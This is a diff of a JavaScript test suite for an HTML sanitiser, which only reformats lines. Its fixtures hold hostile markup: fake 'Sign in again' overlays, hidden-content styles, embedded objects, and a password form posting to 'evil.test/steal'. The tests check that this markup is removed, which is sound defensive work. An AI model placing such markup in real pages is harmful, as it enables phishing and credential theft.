@@ -26,7 +26,11 @@ describe('SafeHtml cleaning', () => {
     ['an overlay drawn by a style attribute', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Sign in again</div>', 'style'],
     ["an overlay borrowed from the app's own classes", '<div class="storage-warning" id="app">Sign in again</div>', 'storage-warning'],
     ['a style element', '<p>x</p><style>ion-app{display:none}</style>', 'display:none'],
-    ['a form with its fields', '<form action="https://evil.test/steal"><input name="password"><select><option>a</option></select><textarea>t</textarea><button>Send</button></form>', 'evil.test'],
+    [
+      'a form with its fields',
+      '<form action="https://evil.test/steal"><input name="password"><select><option>a</option></select><textarea>t</textarea><button>Send</button></form>',
+      'evil.test',
+    ],
     ['a link target', '<a href="https://x.test/" target="_top">x</a>', 'target'],
     ['an object and an embed', '<object data="https://x.test/a.swf"></object><embed src="https://x.test/b.swf">', 'x.test'],
     ['an open dialog', '<dialog open>Sign in again</dialog>', 'dialog'],
@@ -38,7 +42,8 @@ describe('SafeHtml cleaning', () => {
   });
 
   it('keeps ordinary markup and pictures', () => {
-    const html = '<h2>Help</h2><p>Read <a href="https://x.test/faq">the FAQ</a></p><img src="https://x.test/a.jpg"><img src="data:image/png;base64,iVBORw0KGgo=">';
+    const html =
+      '<h2>Help</h2><p>Read <a href="https://x.test/faq">the FAQ</a></p><img src="https://x.test/a.jpg"><img src="data:image/png;base64,iVBORw0KGgo=">';
     const { wrapper } = render(html);
     expect(wrapper.find('h2').text()).toBe('Help');
     expect(wrapper.find('a').attributes('href')).toBe('https://x.test/faq');
